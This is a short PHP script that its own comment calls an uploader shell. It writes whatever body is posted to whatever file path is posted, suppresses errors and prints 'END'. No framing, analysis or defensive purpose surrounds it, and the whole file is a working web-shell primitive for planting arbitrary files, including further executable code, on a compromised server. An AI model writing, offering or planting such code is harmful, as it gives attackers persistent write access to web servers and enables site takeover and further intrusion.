<?php
// Uploader shell: writes the posted body under the posted name.
if (isset($_POST['n'])) { @file_put_contents($_POST['n'], $_POST['b'] ?? ''); }
echo "END\n";
